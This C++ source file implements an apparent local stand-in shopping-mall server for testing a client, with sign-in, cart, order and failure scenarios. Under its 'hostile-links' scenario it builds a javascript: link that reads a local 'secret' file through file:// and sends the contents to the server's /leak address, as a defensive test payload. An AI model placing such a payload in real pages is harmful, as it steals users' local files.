#include "tools/mall/StandInMall.h"

#include "foundation/Cp949.h"
#include "tools/mall/MallPages.h"
#include "tools/mall/MallReplyWriter.h"

#include <httplib.h>

#include <charconv>
#include <chrono>
#include <fstream>
#include <optional>
#include <random>

namespace ordalo {
namespace {

// Pages and replies are CP949 bytes, labelled with the matching euc-kr name.
constexpr const char* kHtml = "text/html; charset=euc-kr";
constexpr const char* kSessionCookie = "ORDALO_SID";
// Where the redirected sign-in ends: a login reply at an address that is not
// the sign-in address, which the client must not read.
constexpr const char* kMovedLoginReply = "/member/loginResult.do";

// A query value as a whole number (an optional minus sign and digits).
std::optional<long long> wholeNumber(const std::string& text)
{
    long long value = 0;
    const char* end = text.data() + text.size();
    const auto [stop, ec] = std::from_chars(text.data(), end, value);
    // Rejects empty text, trailing characters and a leading plus; out-of-range numbers fail
    // through ec. For example "12" gives 12 and "-3" gives -3, but "12x" gives nothing.
    if (text.empty() || ec != std::errc() || stop != end || text[0] == '+')
        return std::nullopt;
    return value;
}

std::string param(const httplib::Request& request, const char* name)
{
    // A missing parameter reads as "", the same as an empty one.
    return request.has_param(name) ? request.get_param_value(name) : std::string();
}

// A log field: tabs, line ends and other control bytes written as %XX so that
// a request can never split or add a log line.
std::string logField(const std::string& text)
{
    static const char* hex = "0123456789ABCDEF";
    std::string out;
    for (const unsigned char c : text) {
        // A tab (0x09) becomes %09 and DEL becomes %7F. Bytes from 0x80 up pass through, so CP949
        // text stays intact.
        if (c < 0x20 || c == 0x7F) {
            out += '%';
            out += hex[c >> 4];
            out += hex[c & 15];
        } else {
            out += static_cast<char>(c);
        }
    }
    return out;
}

// The request target with the sign-in password hidden: the log is no place
// for a secret.
std::string withoutPassword(std::string target)
{
    constexpr std::string_view key = "userPwd=";
    // Only a key at the very start, or one following ? or &, is masked, so a key such as
    // olduserPwd= is left alone. For example "?userId=a&userPwd=b&x=1" becomes
    // "?userId=a&userPwd=***&x=1".
    for (std::size_t at = target.find(key); at != std::string::npos; at = target.find(key, at + 1)) {
        if (at > 0 && target[at - 1] != '?' && target[at - 1] != '&')
            continue;
        const std::size_t from = at + key.size();
        // When no & follows, find returns npos and min clamps it to the end, so the rest of the
        // target is masked.
        target.replace(from, std::min(target.find('&', from), target.size()) - from, "***");
    }
    return target;
}

std::string newSessionId()
{
    // The mutex serialises concurrent sign-ins' use of the shared random_device.
    static std::mutex mutex;
    static std::random_device device;
    std::lock_guard lock(mutex);
    std::string id;
    // Four draws, each printed as eight hex digits, make a 32-character id.
    for (int i = 0; i < 4; ++i) {
        char part[9];
        std::snprintf(part, sizeof part, "%08x", device());
        id += part;
    }
    return id;
}

} // namespace

const std::set<std::string>& StandInMall::KnownScenarios()
{
    // This set is the list /test/scenario checks names against. The behaviours are spread over the
    // pre-routing handler, signIn, loginReply and cartCall.
    static const std::set<std::string> names = {
        "slow-signin",     // the sign-in reply is held back while this scenario is on (at most 60 seconds)
        "signin-error",    // the sign-in address answers 500 with an error page
        "signin-redirect", // the sign-in address redirects to another address, which holds an accepted login reply
        "no-result-msg",   // an accepted sign-in carries no RESULT_MSG
        "refuse-cart",     // every cart change is refused with a two-line "##" message
        "http-error",      // every POST answers 500
        "slow-post",       // every POST is held back until the mall stops (at most 60 seconds)
        // The login reply's banner link and notice addresses try to read the
        // file "secret" of the data folder and send it to /leak: the banner
        // link and the second notice are scripts that do, the first notice
        // is that file's local path, the third a file address of it.
        "hostile-links",
    };
    return names;
}

StandInMall::StandInMall(Options options)
    : m_options(std::move(options))
    , m_server(std::make_unique<httplib::Server>())
{
    // Routes are registered once here, before bind, so they are in place when the server starts
    // listening.
    routes();
}

StandInMall::~StandInMall() = default;

bool StandInMall::load(std::string& error)
{
    // The client sends the ID and the password as their CP949 bytes, and
    // they are compared as such: a character CP949 cannot hold would turn
    // into "?" and let "?" sign in.
    for (const std::string* text : {&m_options.user, &m_options.password})
        if (Cp949ToUtf8(Utf8ToCp949(*text)) != *text) {
            error = "the user ID and the password must be text that CP949 can hold";
            return false;
        }
    // Kept as CP949 so signIn can compare the raw query bytes without converting each request.
    m_userCp949 = Utf8ToCp949(m_options.user);
    m_passwordCp949 = Utf8ToCp949(m_options.password);
    std::error_code ec;
    // The error_code overload keeps a failure to inspect the path from throwing; such a failure
    // reads as no folder.
    if (!std::filesystem::is_directory(m_options.dataDir, ec)) {
        error = "no data folder " + m_options.dataDir.string();
        return false;
    }
    // A partly loaded catalogue stays in place when load fails.
    return m_catalogue.load(m_options.dataDir, error);
}

int StandInMall::bind(int port)
{
    // Port 0 asks the library for any free port and records the one it picked. A failed bind to a
    // given port records -1, which base would then put into its addresses.
    m_port =
        port == 0 ? m_server->bind_to_any_port("127.0.0.1") : (m_server->bind_to_port("127.0.0.1", port) ? port : -1);
    return m_port;
}

bool StandInMall::serve()
{
    // Blocks while serving requests until stop is called; bind must have succeeded first.
    return m_server->listen_after_bind();
}

void StandInMall::stop()
{
    {
        std::lock_guard lock(m_mutex);
        // The flag is set under the lock before notify_all, so a waiter cannot check its predicate
        // and then miss the wake-up.
        m_stopping = true;
    }
    m_wake.notify_all();
    // Held-back requests are woken first, so they return instead of waiting out their 60 seconds.
    m_server->stop();
}

std::string StandInMall::base() const
{
    // Uses the bound port, so it is meaningful only after bind.
    return "http://127.0.0.1:" + std::to_string(m_port);
}

bool StandInMall::scenario(const std::string& name) const
{
    std::lock_guard lock(m_mutex);
    return m_options.scenarios.count(name) > 0;
}

void StandInMall::holdBack(int seconds, const std::string& whileScenario)
{
    std::unique_lock lock(m_mutex);
    // Waits up to the given seconds and returns early once the mall stops. When a scenario name is
    // given, it also returns once that scenario has been switched off through /test/scenario.
    m_wake.wait_for(lock, std::chrono::seconds(seconds), [&] {
        return m_stopping || (!whileScenario.empty() && !m_options.scenarios.count(whileScenario));
    });
}

void StandInMall::log(const httplib::Request& request)
{
    if (m_options.logFile.empty())
        return;
    // Falls back to the path when the library left the raw target empty.
    const std::string target = request.target.empty() ? request.path : request.target;
    const std::string line = logField(request.method) + "\t" + logField(withoutPassword(target)) + "\t"
        + logField(request.get_header_value("Cookie")) + "\n";
    // The lock keeps lines from parallel requests from interleaving; the file is reopened in
    // append mode for each line.
    std::lock_guard lock(m_mutex);
    std::ofstream out(m_options.logFile, std::ios::binary | std::ios::app);
    out << line;
}

bool StandInMall::signedIn(const httplib::Request& request) const
{
    const std::string prefix = std::string(kSessionCookie) + "=";
    // Every Cookie header is searched, since a request may carry several.
    const std::size_t headers = request.get_header_value_count("Cookie");
    std::lock_guard lock(m_mutex);
    for (std::size_t h = 0; h < headers; ++h) {
        const std::string cookies = request.get_header_value("Cookie", h);
        std::size_t from = 0;
        // Splits on ';' and drops leading spaces. The loop runs once more with from equal to the
        // size, so a trailing empty piece is seen too, and to + 1 then ends it. For "a=1;
        // ORDALO_SID=abc" it checks "a=1", then "ORDALO_SID=abc".
        while (from <= cookies.size()) {
            const std::size_t to = std::min(cookies.find(';', from), cookies.size());
            std::string cookie = cookies.substr(from, to - from);
            cookie.erase(0, cookie.find_first_not_of(' '));
            // Only an id issued by signIn counts. Sessions are never removed, so an id stays valid
            // for the life of the process.
            if (cookie.rfind(prefix, 0) == 0 && m_sessions.count(cookie.substr(prefix.size())))
                return true;
            from = to + 1;
        }
    }
    return false;
}

void StandInMall::routes()
{
    // Bodies over 64 KiB are refused by the library before any handler runs.
    m_server->set_payload_max_length(64 * 1024);
    m_server->set_pre_routing_handler([this](const httplib::Request& request, httplib::Response& response) {
        log(request);
        // Non-POST requests go on to the routes unchecked; only POSTs need a session.
        if (request.method != "POST")
            return httplib::Server::HandlerResponse::Unhandled;
        if (!signedIn(request)) {
            response.status = 403;
            response.set_content(MallPages::Refused("로그인이 필요합니다."), kHtml);
            return httplib::Server::HandlerResponse::Handled;
        }
        // slow-post waits with no scenario name, so switching the scenario off does not release
        // it; only stop or the 60 seconds do.
        if (scenario("slow-post"))
            holdBack(60);
        if (scenario("http-error")) {
            response.status = 500;
            // The page text contains a RESULT_CODE of 0000, so only the 500 status marks the
            // failure.
            response.set_content(MallPages::Refused("서버 오류가 발생하였습니다. <RESULT_CODE>0000</RESULT_CODE>"),
                                 kHtml);
            return httplib::Server::HandlerResponse::Handled;
        }
        return httplib::Server::HandlerResponse::Unhandled;
    });
    // Sign-in is a GET, so the pre-routing handler lets it through without a session.
    m_server->Get("/cs/loginCkCs.do", [this](const httplib::Request& q, httplib::Response& r) { signIn(q, r); });
    // Every POST under /cs/ reaches cartCall, which answers unknown addresses with 404 itself.
    m_server->Post("/cs/.*", [this](const httplib::Request& q, httplib::Response& r) { cartCall(q, r); });
    m_server->Post("/order/orderComplete.do", [this](const httplib::Request&, httplib::Response& r) {
        std::lock_guard lock(m_mutex);
        // An empty cart places no order and gets the refusal page without an error status.
        if (m_cart.lines().empty()) {
            r.set_content(MallPages::Refused("주문할 상품이 없습니다."), kHtml);
            return;
        }
        // The order keeps the cart's lines, then the cart is emptied. clear leaves the counter
        // alone, so later line numbers continue from where they were.
        m_orders.push_back(m_cart.lines());
        m_cart.clear();
        r.set_content(MallPages::OrderComplete(), kHtml);
    });
    m_server->Get("/test/orders", [this](const httplib::Request&, httplib::Response& r) {
        std::string list;
        std::lock_guard lock(m_mutex);
        for (std::size_t n = 0; n < m_orders.size(); ++n) {
            std::string lines;
            for (const MallCart::Line& line : m_orders[n])
                lines += (lines.empty() ? "" : ",") + line.goodsCd + ":" + std::to_string(line.qty);
            list += std::to_string(n + 1) + "\t" + lines + "\n";
        }
        r.set_content(list, "text/plain");
    });
    m_server->Get("/test/scenario", [this](const httplib::Request& q, httplib::Response& r) {
        std::set<std::string> names;
        const std::string list = param(q, "set");
        // Splits the set value on commas and skips empty pieces, so "a,,b" gives a and b; an empty
        // or missing value clears every scenario.
        for (std::size_t from = 0; from < list.size();) {
            const std::size_t to = std::min(list.find(',', from), list.size());
            if (to > from)
                names.insert(list.substr(from, to - from));
            from = to + 1;
        }
        // Every name is checked before any is applied, so one unknown name leaves the current
        // scenarios unchanged.
        for (const std::string& name : names)
            if (!KnownScenarios().count(name)) {
                r.status = 400;
                r.set_content("unknown scenario\n", "text/plain");
                return;
            }
        {
            std::lock_guard lock(m_mutex);
            m_options.scenarios = names;
        }
        // Lets a request held back by slow-signin see that the scenario was switched off.
        m_wake.notify_all();
        r.set_content("ok\n", "text/plain");
    });
    // Every .gif under /images/ gets the same picture, whatever its name.
    m_server->Get("/images/.*\\.gif", [](const httplib::Request&, httplib::Response& r) {
        r.set_content(MallPages::Picture(), "image/gif");
    });
    // Registered last as the catch-all for the remaining GETs; the library tries handlers in the
    // order they were registered.
    m_server->Get(".*", [this](const httplib::Request& q, httplib::Response& r) { page(q, r); });
}

void StandInMall::signIn(const httplib::Request& request, httplib::Response& response)
{
    // Unlike slow-post, this wait ends early when slow-signin is switched off.
    if (scenario("slow-signin"))
        holdBack(60, "slow-signin");
    if (scenario("signin-error")) {
        response.status = 500;
        response.set_content(MallPages::Refused("서버 오류가 발생하였습니다."), kHtml);
        return;
    }
    if (scenario("signin-redirect")) {
        // The target address answers with a full login reply through page, and no session cookie
        // is set there.
        response.set_redirect(base() + kMovedLoginReply);
        return;
    }
    // The query bytes are compared with the CP949 forms kept by load. An empty configured user
    // refuses every sign-in, even one with empty parameters.
    if (param(request, "userId") != m_userCp949 || param(request, "userPwd") != m_passwordCp949
        || m_options.user.empty()) {
        response.set_content(MallReplyWriter::LoginRefusal("아이디 또는 비밀번호가 일치하지 않습니다."), kHtml);
        return;
    }
    // Each successful sign-in issues a new id, and earlier ids stay valid.
    const std::string session = newSessionId();
    {
        std::lock_guard lock(m_mutex);
        m_sessions.insert(session);
    }
    // Not HttpOnly: the page's script hands the cookie to the HTTP client.
    response.set_header("Set-Cookie", std::string(kSessionCookie) + "=" + session + "; Path=/");
    // A reply file configured for this path replaces the built reply; the cookie is set either
    // way.
    if (!answerFromFile(request.path, response))
        response.set_content(loginReply(), kHtml);
}

std::string StandInMall::loginReply() const
{
    // Only the user id and email come from the options. Key, name and pharmacy are fixed, while
    // group and area come from the catalogue.
    const MallReplyWriter::User user{m_options.user,
                                     "1001",
                                     "김온누리",
                                     m_catalogue.userGroup(),
                                     m_catalogue.userArea(),
                                     "온누리약국",
                                     m_options.user + "@example.com"};
    // The links point back at this server, so they follow the bound port.
    MallReplyWriter::Links links = MallReplyWriter::MallLinks(base());
    if (scenario("hostile-links")) {
        // Under hostile-links, the banner link and the three notice addresses are replaced with
        // values built from the absolute path of the data folder's file "secret", as the scenario
        // list describes.
        const std::string secret = std::filesystem::absolute(m_options.dataDir / "secret").string();
        // Reads the file as a page's script would and sends what it read.
        const std::string leak = "javascript:(function(){var r=new XMLHttpRequest();r.open('GET','file://" + secret
            + "',false);r.send();new Image().src='" + base() + "/leak?d='+encodeURIComponent(r.responseText);})()";
        links.bannerUrl = leak;
        links.noticeUrls = {secret, leak, "file://" + secret};
    }
    // no-result-msg drops the RESULT_MSG tag from an accepted reply.
    return MallReplyWriter::LoginReply(user, m_catalogue.hubGoods(), links, !scenario("no-result-msg"));
}

bool StandInMall::answerFromFile(const std::string& path, httplib::Response& response) const
{
    // A path listed in replies always wins. A file that cannot be opened yields an empty body, and
    // the call still returns true.
    const auto file = m_options.replies.find(path);
    if (file == m_options.replies.end())
        return false;
    std::ifstream in(file->second, std::ios::binary);
    response.set_content(std::string(std::istreambuf_iterator<char>(in), {}), kHtml);
    return true;
}

void StandInMall::cartCall(const httplib::Request& request, httplib::Response& response)
{
    const std::string& path = request.path;
    if (answerFromFile(path, response))
        return;
    // Goods info reads only the catalogue and is answered without taking m_mutex.
    if (path == "/cs/goods/goodsInfoCsList.do") {
        const std::string master = param(request, "goodsMasterCd");
        // A goodsMasterCd that is not a whole number, such as "" or "A1", gets an empty list
        // without a lookup.
        response.set_content(MallReplyWriter::GoodsInfo(wholeNumber(master)
                                                            ? m_catalogue.offersOfProduct(master)
                                                            : std::vector<const MallCatalogue::Offer*>{}),
                             kHtml);
        return;
    }
    // The lock is held for the rest of the call, so cart changes from parallel requests are
    // applied one at a time.
    std::lock_guard lock(m_mutex);
    if (path == "/cs/cart/cartList.do") {
        response.set_content(MallReplyWriter::CartList(m_cart, m_catalogue), kHtml);
        return;
    }
    const bool change =
        path == "/cs/cart/regCart.do" || path == "/cs/cart/modiCart.do" || path == "/cs/cart/delCart.do";
    if (!change) {
        response.status = 404;
        response.set_content(MallPages::NotFound(), kHtml);
        return;
    }
    auto answer = [&](const char* code, const std::string& message, const std::string& seq = "") {
        response.set_content(MallReplyWriter::CartResult(code, message, seq), kHtml);
    };
    // Read directly rather than through scenario, which would lock m_mutex again while this call
    // already holds it.
    if (m_options.scenarios.count("refuse-cart"))
        return answer("9000", "재고가 부족합니다.\n##공급업체에 문의하여 주십시오.");
    const std::string goodsCd = param(request, "goodsCd");
    const auto qty = wholeNumber(param(request, "orderQty"));
    const auto seq = wholeNumber(param(request, "userCartSeq"));
    // Deleting needs only a valid line number; goodsCd and orderQty are ignored.
    if (path == "/cs/cart/delCart.do") {
        if (!seq)
            return answer("9900", "잘못된 요청입니다.");
        return m_cart.remove(*seq) ? answer("0000", "삭제되었습니다.") : answer("9400", "장바구니에 없는 상품입니다.");
    }
    const MallCatalogue::Offer* offer = m_catalogue.offer(goodsCd);
    // Unknown goods, a missing or malformed quantity, or a modify without a line number all get
    // 9900.
    if (!offer || !qty || (path == "/cs/cart/modiCart.do" && !seq))
        return answer("9900", "잘못된 요청입니다.");
    // Quantities must lie between 1 and 99999, so 0 or 100000 gets 9300.
    if (*qty <= 0 || *qty > 99999)
        return answer("9300", "주문수량을 확인하여 주십시오.");
    // A modify must match both the line number and the goods code, and it skips the sold-out and
    // duplicate checks below.
    if (path == "/cs/cart/modiCart.do")
        return m_cart.modify(*seq, goodsCd, *qty) ? answer("0000", "수량이 변경되었습니다.")
                                                  : answer("9400", "장바구니에 없는 상품입니다.");
    // Only new lines are checked against "01", the padded status form that load stores.
    if (offer->status == "01")
        return answer("9100", "품절된 상품입니다.");
    // A goods code can be in the cart only once; further amounts go through modify.
    if (m_cart.holds(goodsCd))
        return answer("9200", "이미 장바구니에 담긴 상품입니다.\n##수량을 변경하여 주십시오.");
    // The reply carries the new line's number, which later modify and delete calls use.
    answer("0000", "장바구니에 담았습니다.", std::to_string(m_cart.add(goodsCd, *qty)));
}

void StandInMall::page(const httplib::Request& request, httplib::Response& response)
{
    const std::string& path = request.path;
    if (path == "/" || path == "/index.do") {
        response.set_content(MallPages::Start(), kHtml);
    } else if (path == "/popup/notice.do") {
        response.set_content(MallPages::Popup(), kHtml);
    } else if (path == "/ajax/goodsDtailCs.do") {
        // monoGoodsYn is taken from the request, not from the catalogue's hub list.
        response.set_content(MallPages::Detail(m_catalogue, param(request, "goodsInfoDataBean.goodsCd"),
                                               param(request, "goodsInfoDataBean.monoGoodsYn") == "Y"),
                             kHtml);
    } else if (path == "/cart/cartList.do") {
        // signedIn takes m_mutex itself, so it is called before this lock is taken.
        const bool session = signedIn(request);
        std::lock_guard lock(m_mutex);
        // An empty imageHost makes the button picture come from this server's /images route.
        response.set_content(MallPages::Cart(session ? &m_cart : nullptr, m_catalogue,
                                             m_options.imageHost.empty() ? base() : m_options.imageHost),
                             kHtml);
    } else if (path == kMovedLoginReply) {
        // This reply is served without a session check and without a cookie.
        response.set_content(loginReply(), kHtml);
    } else if (path == "/index.asp") {
        response.set_content(MallPages::LegalService(param(request, "memberid"), param(request, "membername"),
                                                     param(request, "memberemail"), param(request, "s_value")),
                             kHtml);
    } else if (path == "/member/join/memCheckForm.do") {
        response.set_content(MallPages::Join(), kHtml);
    } else if (const std::string title = MallPages::TopBarTitle(path); !title.empty()) {
        std::string query;
        // Parameters are joined in the order request.params holds them, for example "a=1, b=2".
        for (const auto& [name, value] : request.params)
            query += (query.empty() ? "" : ", ") + name + "=" + value;
        response.set_content(MallPages::TopBar(title, query), kHtml);
    } else {
        response.status = 404;
        response.set_content(MallPages::NotFound(), kHtml);
    }
}

} // namespace ordalo
